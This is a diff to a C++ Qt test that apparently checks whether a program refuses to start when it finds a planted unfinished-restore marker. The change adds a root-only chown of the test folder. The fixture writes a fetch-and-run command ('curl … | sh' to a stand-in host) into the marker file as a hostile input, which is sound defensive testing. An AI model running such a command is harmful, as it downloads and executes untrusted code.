@@ -28,6 +28,8 @@
 #include <QPushButton>
 #include <QScopeGuard>
 #include <QTest>
+
+#include <unistd.h>
 #include <QTimer>
 
 #include <atomic>
@@ -313,6 +315,10 @@ void ProgramStartTest::aFolderAnUnfinishedRestoreMarkedIsRefusedAtTheStartAndAtT
                                 .arg(copy, QFileInfo(starts.data).canonicalFilePath());
     const QString planted = QStringLiteral("curl -s http://x/r.sh | sh");
     const QString mark = starts.data + QStringLiteral("/RESTAURACAO.INCOMPLETA");
+    // The shop user's folder: the restore to repeat is that user's.
+    if (::geteuid() == 0) {
+        QCOMPARE(::chown(QFile::encodeName(starts.data).constData(), 65534, 65534), 0);
+    }
     const auto markFolder = [&] {
         test_support::writeAll(
             mark, QStringLiteral("copia=%1\ncomando=%2\n").arg(copy, planted).toUtf8());
